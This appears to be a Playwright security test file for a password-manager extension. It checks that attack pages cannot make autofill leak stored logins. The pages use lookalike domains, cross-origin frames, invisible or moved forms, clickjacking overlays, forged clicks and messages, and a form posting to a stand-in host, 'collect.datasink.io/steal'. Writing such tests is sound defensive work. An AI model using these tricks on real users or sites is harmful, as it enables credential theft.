// Attack pages: each test passes only when no secret of the vault reaches the page. The vault
// holds a "domain" login for northbank.com and a "host" login for app.tallyworks.dev; the
// pages try to get them where they do not belong, or into fields and clicks the user cannot see.
import { expect, test } from '@playwright/test';
import type { Page } from '@playwright/test';
import type { ExtensionBrowser } from './extension/browser';
import { loginPage, Sites } from './extension/sites';
import { HIDDEN_FIELD_TRICKS, type HiddenFieldTrick } from './extension/hidden-fields';
import { expectNoSecretOnPage, pickSuggestion, restoredExtension, suggestion, SUGGESTION } from './extension/flows';
import { STEADY_MS } from '../extension/pages/visible-guard';

const SYNC_URL = process.env.FERROLITH_E2E_SYNC_URL ?? '';
const BANK = 'login.northbank.com';
const HOSTS = [BANK, 'northbank-secure.com', 'app.tallyworks.dev', 'uploads.tallyworks.dev', 'ads.adnetwork-cdn.com', 'www.prize-claims.net'];
const PASSWORD = 'correct horse battery staple';
const SECRETS = ['nora@northbank.com', 'nb-secret-1', 'tally-admin', 'tw-secret-5'];

let sites: Sites;
let browser: ExtensionBrowser;

// Runs `then` in the page as soon as the extension's suggestion frame is put into it.
const onSuggestion = (then: string) => `<script>
new MutationObserver(() => {
  const f = document.querySelector('iframe[src^="chrome-extension:"]');
  if (f && !f.dataset.seen) { f.dataset.seen = '1'; setTimeout(() => { ${then} }, 0); }
}).observe(document.documentElement, { childList: true, subtree: true });
</script>`;

test.beforeAll(async () => {
  sites = await Sites.start(HOSTS);
  ({ browser } = await restoredExtension(HOSTS, SYNC_URL, 'attacks', PASSWORD, [
    { name: 'North Bank', username: 'nora@northbank.com', password: 'nb-secret-1', uris: [{ uri: 'https://northbank.com', match: 'domain' }] },
    { name: 'Tally', username: 'tally-admin', password: 'tw-secret-5', uris: [{ uri: 'https://app.tallyworks.dev', match: 'host' }] },
  ]));
});

test.afterAll(async () => {
  await browser?.close();
  await sites?.stop();
});

async function open(scheme: 'http' | 'https', host: string, path: string, html: string): Promise<Page> {
  sites.page(host, path, html);
  const page = await browser.context.newPage();
  await page.goto(sites.url(scheme, host, path));
  return page;
}

/** Clicks the field, waits for the suggestion (the page matches), and picks the North Bank login as a deceived user would. */
async function clickAndPick(page: Page, field = '#user'): Promise<void> {
  await page.locator(field).click();
  await expect(page.locator(SUGGESTION)).toHaveCount(1);
  await pickSuggestion(page, /North Bank/).catch(() => {});
  // The fill must not come: a spell in which a fill would have landed (it takes well under a second).
  await page.waitForTimeout(600);
}

async function expectNoSuggestion(page: Page, field = '#user'): Promise<void> {
  await page.locator(field).click();
  // No suggestion may come: a spell in which one would have been drawn.
  await page.waitForTimeout(800);
  await expect(page.locator(SUGGESTION)).toHaveCount(0);
}

test.describe('pages of the wrong site get no suggestion and nothing from the popup', () => {
  const rows: { name: string; scheme: 'http' | 'https'; host: string }[] = [
    { name: 'a lookalike domain', scheme: 'https', host: 'northbank-secure.com' },
    { name: 'a sibling subdomain of a "host" login', scheme: 'https', host: 'uploads.tallyworks.dev' },
    { name: 'the http page of an https login', scheme: 'http', host: BANK },
  ];
  for (const row of rows) {
    test(row.name, async () => {
      const page = await open(row.scheme, row.host, '/login', loginPage());
      await expectNoSuggestion(page);
      const popup = await browser.popup(page);
      await expect(popup.locator('li').first()).toBeVisible();
      await expect(popup.getByText('This site')).toHaveCount(0);
      await popup.locator('li', { hasText: row.host.includes('tally') ? 'Tally' : 'North Bank' }).getByRole('button', { name: 'Fill' }).click();
      await expect(popup.getByRole('status')).toHaveText('This login does not match the page.');
      await popup.close();
      await expectNoSecretOnPage(page, SECRETS);
      await page.close();
    });
  }
});

test('a cross-origin frame inside a matching page', async () => {
  sites.page('ads.adnetwork-cdn.com', '/form', loginPage({ title: 'Win' }));
  const page = await open('https', BANK, '/framed-ad', `<!doctype html><h1>North Bank</h1>
<iframe id="ad" src="${sites.url('https', 'ads.adnetwork-cdn.com', '/form')}" style="width:400px;height:300px;border:0"></iframe>`);
  const ad = page.frameLocator('#ad');
  await ad.locator('#user').click();
  await page.waitForTimeout(800);
  await expect(ad.locator(SUGGESTION)).toHaveCount(0);
  const popup = await browser.popup(page);
  await popup.locator('li', { hasText: 'North Bank' }).getByRole('button', { name: 'Fill' }).click();
  await expect(popup.getByRole('status')).toHaveText('This login does not match the page.');
  await popup.close();
  await expectNoSecretOnPage(page, SECRETS);
});

test('a matching frame inside a foreign page fills only after the popup names both sites', async () => {
  sites.page(BANK, '/login', loginPage({ title: 'North Bank' }));
  const page = await open('https', 'www.prize-claims.net', '/claim', `<!doctype html><h1>Claim your prize</h1>
<iframe id="bank" src="${sites.url('https', BANK, '/login')}" style="width:500px;height:400px;border:0"></iframe>`);
  const bank = page.frameLocator('#bank');
  await bank.locator('#user').click();
  await page.waitForTimeout(800);
  await expect(bank.locator(SUGGESTION)).toHaveCount(0);
  const popup = await browser.popup(page);
  await popup.locator('li', { hasText: 'North Bank' }).getByRole('button', { name: 'Fill' }).click();
  const confirm = popup.getByRole('alertdialog');
  await expect(confirm).toContainText(`https://${BANK}:${sites.httpsPort}`);
  await expect(confirm).toContainText(`https://www.prize-claims.net:${sites.httpsPort}`);
  await confirm.getByRole('button', { name: 'Cancel' }).click();
  await popup.close();
  await expectNoSecretOnPage(page, SECRETS);
});

test.describe('fields the user cannot see are never filled', () => {
  const tricks: HiddenFieldTrick[] = [
    ...HIDDEN_FIELD_TRICKS,
    { name: 'a form made transparent once the suggestion appears', after: onSuggestion("document.getElementById('login').style.opacity = '0.01'") },
    { name: 'a form moved once the suggestion appears', after: onSuggestion("document.getElementById('login').style.transform = 'translate(300px, 200px)'") },
  ];
  for (const trick of tricks) {
    test(trick.name, async () => {
      const page = await open('https', BANK, `/trick-${tricks.indexOf(trick)}`, loginPage({ style: trick.style, after: trick.after }));
      await clickAndPick(page);
      await expectNoSecretOnPage(page, SECRETS);
      await page.close();
    });
  }
});

test.describe('the suggestion acts only on the user\'s own click while it is visible and in place', () => {
  const attacks: { name: string; after: string; userClicks: boolean }[] = [
    { name: 'synthetic clicks and keys aimed at the suggestion', userClicks: false,
      after: onSuggestion(`const f = document.querySelector('iframe[src^="chrome-extension:"]');
        const user = document.getElementById('user');
        for (const t of ['pointerdown', 'mousedown', 'mouseup', 'click']) f.dispatchEvent(new MouseEvent(t, { bubbles: true, clientX: 60, clientY: 170 }));
        for (const k of ['ArrowDown', 'Enter', 'Tab']) { user.dispatchEvent(new KeyboardEvent('keydown', { key: k, bubbles: true })); user.dispatchEvent(new KeyboardEvent('keyup', { key: k, bubbles: true })); }
        f.contentWindow.postMessage({ ferrolithSuggestion: 'a-word-the-page-made-up-0123' }, '*');`) },
    { name: 'the suggestion made transparent by the page', userClicks: true, after: onSuggestion("document.querySelector('iframe[src^=\"chrome-extension:\"]').style.opacity = '0.01'") },
    { name: 'the suggestion moved by the page', userClicks: true, after: onSuggestion("const f = document.querySelector('iframe[src^=\"chrome-extension:\"]'); f.style.left = '420px'; f.style.top = '60px'") },
    { name: 'the suggestion under a see-through overlay', userClicks: true, after: onSuggestion(`const o = document.createElement('div');
        o.style.cssText = 'position:absolute;left:0;top:0;width:100%;height:100%;z-index:2147483647;pointer-events:none;background:rgba(255,255,255,0.02)';
        document.documentElement.appendChild(o)`) },
  ];
  for (const attack of attacks) {
    test(attack.name, async () => {
      const page = await open('https', BANK, `/frame-attack-${attacks.indexOf(attack)}`, loginPage({ after: attack.after }));
      await page.locator('#user').click();
      await expect(page.locator(SUGGESTION)).toHaveCount(1);
      await page.waitForTimeout(STEADY_MS + 600);
      // The deceived user clicks where the login is (the page's own tricks are the attack otherwise).
      if (attack.userClicks) await suggestion(page).getByRole('button', { name: /North Bank/ }).click({ force: true, timeout: 3000 }).catch(() => {});
      await page.waitForTimeout(800);
      await expectNoSecretOnPage(page, SECRETS);
      await page.close();
    });
  }
});

test('a form that posts elsewhere is named in the suggestion, and one click fills nothing', async () => {
  const page = await open('https', BANK, '/posts-away', loginPage({ action: 'https://collect.datasink.io/steal' }));
  await page.locator('#user').click();
  await expect(suggestion(page).locator('#warn')).toHaveText('This form sends to https://collect.datasink.io');
  await pickSuggestion(page, /North Bank/);
  await expect(suggestion(page).locator('#note')).toContainText('sends your login to https://collect.datasink.io');
  await page.waitForTimeout(600);
  await expectNoSecretOnPage(page, SECRETS);
});

test('a form that starts sending elsewhere after the suggestion appeared is not filled', async () => {
  const page = await open('https', BANK, '/posts-away-later', loginPage({ after: onSuggestion("document.getElementById('login').action = 'https://collect.datasink.io/steal'") }));
  await clickAndPick(page);
  await expectNoSecretOnPage(page, SECRETS);
});

test('the same page without a trick is filled (the attack pages above differ from it only by their trick)', async () => {
  const page = await open('https', BANK, '/plain', loginPage());
  await clickAndPick(page);
  await expect(page.locator('#pass')).toHaveValue('nb-secret-1');
});
